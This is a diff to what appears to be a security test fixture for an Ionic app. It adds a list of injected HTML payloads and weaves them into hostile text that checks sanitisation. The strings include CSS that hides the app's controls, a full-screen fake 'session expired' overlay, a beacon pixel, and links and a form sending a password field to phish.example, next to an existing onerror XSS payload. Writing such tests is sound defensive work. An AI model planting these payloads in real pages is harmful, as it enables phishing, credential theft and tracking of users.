@@ -30,6 +30,19 @@ export const PAYLOADS = [
   `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">`,
 ];
 
+/**
+ * Texts that try to restyle the app, lay a screen of their own over it, call another host out or
+ * take the user elsewhere. The mark `hostile-mark` names what the data brought (the walk looks for it).
+ */
+export const STYLING_PAYLOADS = [
+  '<style>ion-footer,ion-button{display:none!important} ion-app{filter:hue-rotate(180deg)} .hostile-mark{}</style>',
+  '<img src="https://beacon.example/pixel.png">',
+  '<a class="hostile-mark" style="position:fixed;inset:0;z-index:99999;background:#fff" href="#/open/side-menu.profile">Sesion expirada, toque aqui</a>',
+  '<span class="ion-page my-alert hostile-mark">clase</span>',
+  '<a href="https://phish.example/login">entrar</a>',
+  '<form action="https://phish.example/"><input name="clave"></form>',
+];
+
 /** A very long text: a run without any break, then words. */
 export const LONG_TEXT = ('W'.repeat(10000) + ' ' + 'palabra '.repeat(1250)).slice(0, 20000);
 export const BUSINESS_NAME_LENGTH = 1200;
@@ -67,7 +80,9 @@ function kept(key: string, value: string): boolean {
 }
 
 function hostileText(original: string, long: boolean): string {
-  return [original, ...PAYLOADS, ...(long ? [LONG_TEXT] : [])].join(' ');
+  // the last payload leaves the rest of the text inside its <style>: the others come before it
+  const payloads = [...PAYLOADS.slice(0, -1), ...STYLING_PAYLOADS, ...PAYLOADS.slice(-1)];
+  return [original, ...payloads, ...(long ? [LONG_TEXT] : [])].join(' ');
 }
 
 /** Rewrites every text of `value` under the rules above; `count` numbers the texts replaced. */
